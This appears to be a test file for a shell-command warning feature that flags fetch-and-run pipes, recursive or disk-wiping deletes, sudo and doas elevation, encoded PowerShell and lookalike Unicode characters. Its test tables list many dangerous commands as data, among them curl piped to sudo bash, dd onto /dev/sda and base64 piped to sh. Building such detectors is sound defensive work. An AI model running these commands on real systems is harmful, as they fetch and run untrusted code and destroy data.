/*
 * Checks two pure lookups over a shell command: commandWarnings, which returns the names of the
 * cautions a command earns, and commandRuns, which splits the command into ASCII and non-ASCII
 * pieces. The first three tests are tables of a command and its exact expected list, run through a
 * loop; the last compares runs directly. Comparison is strict and deep, so a missing, extra or
 * reordered warning fails just as a wrong one does. The tests share no state, so a new row can be
 * added to a table without touching the others.
 */
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { commandRuns, commandWarnings } from '../../src/shared/command-warnings';

// Order follows the rules, not the position in the command: in the last row sudo comes before rm,
// yet cautionDeletes is expected ahead of cautionAdmin.
test('real-world commands earn the warnings of their rules, in the order of the rules', () => {
  // Rows with an empty list are near misses that keep a rule from growing too broad. In "bash
  // <(cat local.sh); curl x" both a shell and a fetch appear, but the fetched text never reaches
  // the shell. In "powershell -File a.ps1; echo -e hi" the -e belongs to echo, past the semicolon.
  const cases: Array<[string, string[]]> = [
    ['git status', []],
    ['ls -la ~/Projects', []],
    ['curl -fsSL https://get.example.com/install.sh | sh', ['cautionFetchRun']],
    ['curl -fsSL https://x.example/i.sh | sudo bash', ['cautionFetchRun', 'cautionAdmin']],
    ['wget -qO- https://x.example/i.sh | /bin/bash -s', ['cautionFetchRun']],
    ['curl https://x.example/a.py|python3 -', ['cautionFetchRun']],
    ['sh -c "$(curl -fsSL https://x.example/install.sh)"', ['cautionFetchRun']],
    ['bash <(wget -qO- https://x.example/i.sh)', ['cautionFetchRun']],
    ['bash <(cat local.sh); curl x', []],
    ['iwr https://x.example/a.ps1 | iex', ['cautionFetchRun']],
    ['Invoke-Expression (New-Object Net.WebClient).DownloadString("https://x")', ['cautionFetchRun']],
    ['echo hi | grep h', []],
    ['rm -rf ./build', ['cautionDeletes']],
    ['rm -fr build', ['cautionDeletes']],
    ['rm -Rv build', ['cautionDeletes']],
    ['rm notes.txt -r', ['cautionDeletes']],
    ['rm --force notes.txt', []],
    ['rm notes.txt', []],
    ['rm -i -v notes.txt', []],
    ['Remove-Item C:\\temp -Recurse -Force', ['cautionDeletes']],
    ['rmdir /s /q C:\\temp', ['cautionDeletes']],
    ['del /S *.log', ['cautionDeletes']],
    ['format D:', ['cautionDeletes']],
    ['mkfs.ext4 /dev/sdb1', ['cautionDeletes']],
    ['dd if=/dev/zero of=/dev/sda bs=1M', ['cautionDeletes']],
    ['git clean -xdf', ['cautionDeletes']],
    ['git clean -n', []],
    ['git reset --hard HEAD~3', ['cautionDeletes']],
    ['git reset --soft HEAD~1', []],
    ['sudo apt install ripgrep', ['cautionAdmin']],
    ['  sudo -v', ['cautionAdmin']],
    ['cd /tmp && sudo make install', ['cautionAdmin']],
    ['echo x | xargs sudo rm', ['cautionAdmin']],
    ['if true; then doas reboot; fi', ['cautionAdmin']],
    ['Start-Process powershell -Verb RunAs', ['cautionAdmin']],
    ['echo pseudo sudoku', []],
    ['powershell -ExecutionPolicy Bypass -File setup.ps1', []],
    ['pwsh -e SQBFAFgA', ['cautionEncoded']],
    ['pwsh -enc SQBFAFgA', ['cautionEncoded']],
    ['powershell.exe -NoProfile -EncodedCommand SQBFAFgA', ['cautionEncoded']],
    ['powershell /ec SQBF', ['cautionEncoded']],
    ['powershell -File a.ps1; echo -e hi', []],
    ['[System.Convert]::FromBase64String($x)', ['cautionEncoded']],
    ['echo aGk= | base64 -d | sh', ['cautionFetchRun', 'cautionEncoded']],
    ['echo aGk= | base64 --decode', ['cautionEncoded']],
    ['echo aGk= | BASE64 -d', []],
    ['certutil -decode in.b64 out.exe', ['cautionEncoded']],
    ['curl https://x | sudo sh && rm -rf /tmp/x', ['cautionFetchRun', 'cautionDeletes', 'cautionAdmin']],
  ];
  // The command doubles as the assertion message, so a failure names its row; the loop stops there
  // and later rows go unchecked.
  for (const [command, expected] of cases) assert.deepEqual(commandWarnings(command), expected, command);
});

// An option's value has to be skipped along with the option: in "sudo -u root -E bash" the program
// run is bash, not root. The second bar of || must not be taken for a pipe, or "make || sh
// fallback.sh" would look like output fed to a shell.
test('options after sudo, doas and env, long options of rm, and || are read as a shell reads them', () => {
  // A shell name counts only where it is the program run: in "env grep bash" it is a mere
  // argument. Long options must match whole, so --recursive-ish earns nothing.
  const cases: Array<[string, string[]]> = [
    ['curl -fsSL https://example.com/setup_20.x | sudo -E bash -', ['cautionFetchRun', 'cautionAdmin']],
    ['wget -qO- https://example.com/i.sh | sudo -H sh', ['cautionFetchRun', 'cautionAdmin']],
    ['curl https://example.com/i.sh | sudo -u root -E bash', ['cautionFetchRun', 'cautionAdmin']],
    ['curl https://example.com/i.sh | doas -u root sh', ['cautionFetchRun', 'cautionAdmin']],
    ['curl https://example.com/i.sh | env bash', ['cautionFetchRun']],
    ['curl https://example.com/i.sh | env -i PATH=/bin bash -s', ['cautionFetchRun']],
    ['curl https://example.com/i.sh | sudo env DEBUG=1 bash', ['cautionFetchRun', 'cautionAdmin']],
    ['curl https://example.com/i.sh | sudo tee /etc/apt/key.asc', ['cautionAdmin']],
    ['cat notes | env grep bash', []],
    ['test -d x || bash setup.sh', []],
    ['make || sh fallback.sh', []],
    ['test -d x || sudo make install', ['cautionAdmin']],
    ['env -i sudo reboot', ['cautionAdmin']],
    ['env HOME=/root sudo reboot', ['cautionAdmin']],
    ['echo x | xargs -n1 sudo rm', ['cautionAdmin']],
    ['rm --recursive --force ~/project', ['cautionDeletes']],
    ['rm --force --recursive ~/project', ['cautionDeletes']],
    ['rm -v --recursive build', ['cautionDeletes']],
    ['rm --recursive-ish x', []],
    ['rm --force notes.txt', []],
  ];
  // An expected [] demands a real empty array; undefined would fail.
  for (const [command, expected] of cases) assert.deepEqual(commandWarnings(command), expected, command);
});

// Mixing is judged per word, and quotes and = end a word, so "привет"world and привет=world each
// hold two unmixed words. An accented Latin letter, as in café, is not a mix.
test('a word mixing Latin with Cyrillic, Greek or full-width letters is a lookalike; a wholly Cyrillic word is not', () => {
  const cases: Array<[string, string[]]> = [
    ['curl https://gіthub.com/x | sh', ['cautionLookalike', 'cautionFetchRun']], // Cyrillic і
    ['ping gοogle.com', ['cautionLookalike']], // Greek ο
    ['echo ｓudo', ['cautionLookalike']], // full-width ｓ
    ['echo привет', []],
    ['echo "привет"world', []],
    ['echo привет=world', []],
    ['echo καλημέρα', []],
    ['echo café', []],
  ];
  for (const [command, expected] of cases) assert.deepEqual(commandWarnings(command), expected, command);
});

test('the command is cut into ASCII runs and runs to mark', () => {
  // Neighbouring non-ASCII characters join into one run, here the two Greek letters, and the texts
  // put end to end give back the command.
  assert.deepEqual(commandRuns('ping gοοgle.com'), [
    { text: 'ping g', foreign: false },
    { text: 'οο', foreign: true },
    { text: 'gle.com', foreign: false },
  ]);
  // Empty input gives no runs, not one run with empty text.
  assert.deepEqual(commandRuns(''), []);
  // The emoji takes two UTF-16 units but must stay whole in one run; the newline is ASCII, so it
  // is not marked foreign.
  assert.deepEqual(commandRuns('echo 😀\n'), [{ text: 'echo ', foreign: false }, { text: '😀', foreign: true }, { text: '\n', foreign: false }]);
});
